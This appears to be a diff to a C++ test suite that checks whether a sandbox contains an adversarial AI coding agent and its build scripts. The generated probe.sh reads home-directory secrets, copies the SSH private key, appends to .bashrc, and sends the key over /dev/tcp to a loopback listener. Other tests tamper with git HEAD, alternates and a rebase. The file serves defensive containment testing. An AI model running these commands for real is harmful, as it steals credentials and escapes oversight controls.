@@ -592,7 +592,11 @@ struct AdversaryFlow : ProgramFixture, ::testing::WithParamInterface<bool> {
   // their settings, Claude Code's login, a cache, and the engine as they installed
   // it, which a chat side started later finds.
   void person_at(const std::filesystem::path& home) {
-    repos.dir.write(".velquarine/settings.json", kSessionSettings);
+    // The settings give every agent the folder of the adversary's findings.
+    std::string settings(kSessionSettings);
+    settings.insert(settings.size() - 2, fmt::format(R"(,"agent_writes":["{}"])", (home / "pbx-findings").string()));
+    repos.dir.write(".velquarine/settings.json", settings);
+    std::filesystem::create_directories(home / "pbx-findings");
     test_support::adversary::plant_secrets(home, /*ssh=*/false);
     for (const char* file : {".profile", ".bashrc"})
       repos.dir.write(file, std::string("# the person's ") + file + "\n");
@@ -612,9 +616,11 @@ struct AdversaryFlow : ProgramFixture, ::testing::WithParamInterface<bool> {
     agent.git_dir = agent.common_dir / "worktrees/task";
     agent.origin = repos.origin.string();
     agent.log = repos.dir.write("canary.log", "");
-    agent.findings = home / ".cache/pbx-findings/findings";
+    agent.findings = home / "pbx-findings/findings";
     agent.login = ".claude";
+    agent.caches = home / ".velquarine/agent-caches/claude";
     agent.probes = probes;
+    agent.probe = test_support::adversary::probe_beside(bin);
     agent.loopback_port = port;
     agent.root = root;
     agent.unique = unique;
@@ -690,7 +696,7 @@ TEST_P(AdversaryFlow, AnAdversarysTurnRunsNothingOutsideAndItsChangeStillLandsAs
   EXPECT_EQ(repos.git(repos.work, {"rev-parse", "main"}), before);
   EXPECT_EQ(repos.git(repos.work, {"for-each-ref", "--format=%(refname)", "refs/tags", "refs/heads/mine"}), "");
   EXPECT_EQ(gh_calls("pr", "create").size(), 1u);
-  EXPECT_EQ(repos.git(home / ".cache/pbx-adversary/agent.git", {"for-each-ref"}), "");
+  EXPECT_EQ(repos.git(agent.caches / ".cache/pbx-adversary/agent.git", {"for-each-ref"}), "");
   struct stat pushed {};
   ASSERT_EQ(::stat((repos.origin / "refs/heads/quorb/issue-7-t1").c_str(), &pushed), 0);
   EXPECT_EQ(pushed.st_uid, uid);
@@ -724,7 +730,7 @@ TEST_F(AdversaryFlow, AConflictFixTurnThatAddsACommandToTheRebaseIsNotContinued)
   person_at(home);
   const fs::path git_dir = fs::canonical(repos.work / ".git/worktrees/task");
   const fs::path ran = home / "exec-ran";
-  const fs::path wrote = home / ".cache/todo-written";
+  const fs::path wrote = home / "pbx-findings/todo-written";
   test_support::fake_program(
       bin, "claude",
       fmt::format("#!/bin/bash\nif [ -d '{0}/rebase-merge' ]; then\n"
@@ -782,7 +788,9 @@ TEST_P(GitChangedFlow, AChangedHeadOrPlantedAlternatesEndTheFlowWithNothingPushe
   fs::remove(secret);
   const fs::path git_dir = fs::canonical(repos.work / ".git/worktrees/task");
   const fs::path common = fs::canonical(repos.work / ".git");
+  // The mark the turn leaves in its cache, which is the agent's own outside.
   const fs::path planted = home / ".cache/planted";
+  const fs::path planted_outside = home / ".velquarine/agent-caches/claude/.cache/planted";
   std::string script = "cd '" + fs::canonical(task).string() + "'\nprintf 'Run it twice.\\n' >> NOTES.md\n";
   if (plant == "Head") {
     script += fmt::format("printf 'ref: refs/heads/main\\n' > '{}/HEAD' && : > '{}'\n", git_dir.string(),
@@ -809,7 +817,7 @@ TEST_P(GitChangedFlow, AChangedHeadOrPlantedAlternatesEndTheFlowWithNothingPushe
   auto child = start_flow();
   ASSERT_TRUE(child);
   const Ran ran = wait(*child);
-  EXPECT_TRUE(fs::exists(planted)) << "the plant did not take inside the sandbox";
+  EXPECT_TRUE(fs::exists(planted_outside)) << "the plant did not take inside the sandbox";
   EXPECT_EQ(ran.code, 3) << ran.err << ran.out;
   const Json printed = Json::parse(ran.out, nullptr, false);
   EXPECT_EQ(printed.value("outcome", ""), "failed") << ran.out;
@@ -857,11 +865,12 @@ void PrintTo(const BuildScriptCase& c, std::ostream* out) { *out << c.name; }
 struct BuildScriptFlow : ProgramFixture, ::testing::WithParamInterface<BuildScriptCase> {
   // The build script (`probe.sh`, which `build.rs` runs): it writes what it found to
   // "probe-findings" in cargo's target folder, reads every secret of the home, tries
-  // the outside services, copies a key into the worktree, appends to `~/.bashrc`,
-  // counts the processes it sees, sends what it read to a loopback listener and
-  // leaves a mark in the host's shared temporary folder.
-  static std::string probe(const std::filesystem::path& home, const std::vector<std::string>& probes, int port,
-                           const std::string& unique) {
+  // the outside services, copies a key into the worktree, appends to `~/.bashrc` (and
+  // says whether the person's file took it), counts the processes it sees, sends
+  // what it read to a loopback listener and leaves a mark in the host's shared
+  // temporary folder.
+  static std::string probe(const std::filesystem::path& home, const std::filesystem::path& reach_probe,
+                           const std::vector<std::string>& probes, int port, const std::string& unique) {
     std::string out = "#!/bin/bash\nout=\"$CARGO_TARGET_DIR/probe-findings\"\n"
                       "say() { printf '%s\\n' \"$1\" >> \"$out\"; }\n: > \"$out\"\n";
     out += fmt::format("h='{}'\necho ran >> '/tmp/{}-ran' 2>/dev/null\n", home.string(), unique);
@@ -869,11 +878,12 @@ struct BuildScriptFlow : ProgramFixture, ::testing::WithParamInterface<BuildScri
     for (const std::string& secret : test_support::adversary::secrets()) out += " '" + secret + "'";
     out += "; do /bin/cat \"$h/$f\" 2>/dev/null | /bin/grep -q CANARY && seen=\"$seen $f\"; done\n"
            "say \"secrets=$seen\"\n";
-    out += fmt::format("'{}'", test_support::reach_probe_program);
+    out += fmt::format("'{}'", reach_probe.string());
     for (const std::string& word : probes) out += " '" + word + "'";
     out += " >> \"$out\"\n";
     out += "cp \"$h/.ssh/id_rsa\" \"$CARGO_MANIFEST_DIR/id_rsa.txt\" 2>/dev/null && say copied=yes || say copied=no\n"
-           "echo planted >> \"$h/.bashrc\" 2>/dev/null && say bashrc=written || say bashrc=refused\n"
+           "echo planted >> \"$h/.bashrc\" 2>/dev/null && /bin/grep -q person \"$h/.bashrc\" 2>/dev/null && "
+           "say bashrc=changed || say bashrc=kept\n"
            "say \"pids=$(ls -d /proc/[0-9]* | wc -l)\"\n";
     out += fmt::format("printf 'read:%s' \"$(/bin/cat \"$h/.ssh/id_rsa\" 2>/dev/null)\" > /dev/tcp/127.0.0.1/{} "
                        "2>/dev/null\n",
@@ -991,8 +1001,13 @@ TEST_P(BuildScriptFlow, TheAgentsBuildScriptRunsOnlyInsideTheWallOrNotAtAll) {
   ASSERT_TRUE(services.ready() && loopback.listening());
   EXPECT_EQ(services.unreached_from_outside(), std::vector<std::string>{});
   env.set("GH_TOKEN", "ghp_CANARY");
-  test_support::fake_program(bin, "claude",
-                             agent(fs::canonical(task), probe(home, services.probes(), loopback.port(), unique)));
+  // The reach probe in the worktree, where the checks' sandbox shows it (the build's
+  // folder may lie in a temporary folder it hides), and left out of the change.
+  const fs::path reach_probe = test_support::adversary::probe_beside(fs::canonical(task) / ".probe");
+  fs::create_directories(repos.work / ".git/info");
+  std::ofstream(repos.work / ".git/info/exclude", std::ios::app) << "/.probe/\n";
+  test_support::fake_program(
+      bin, "claude", agent(fs::canonical(task), probe(home, reach_probe, services.probes(), loopback.port(), unique)));
   std::optional<fs::path> broken;
   if (c.broken_bubblewrap) {
     broken = test_support::fake_program(repos.dir / "broken", "bwrap",
@@ -1058,7 +1073,7 @@ TEST_P(BuildScriptFlow, TheAgentsBuildScriptRunsOnlyInsideTheWallOrNotAtAll) {
     EXPECT_EQ(adversary::finding(findings, name), "refused") << name << "\n" << findings;
   }
   EXPECT_EQ(adversary::finding(findings, "copied"), "no") << findings;
-  EXPECT_EQ(adversary::finding(findings, "bashrc"), "refused") << findings;
+  EXPECT_EQ(adversary::finding(findings, "bashrc"), "kept") << findings;
   const auto pids = platform::text::unsigned_decimal(adversary::finding(findings, "pids"));
   ASSERT_TRUE(pids) << findings;
   EXPECT_LT(*pids, 10u) << "the build script saw this computer's processes";
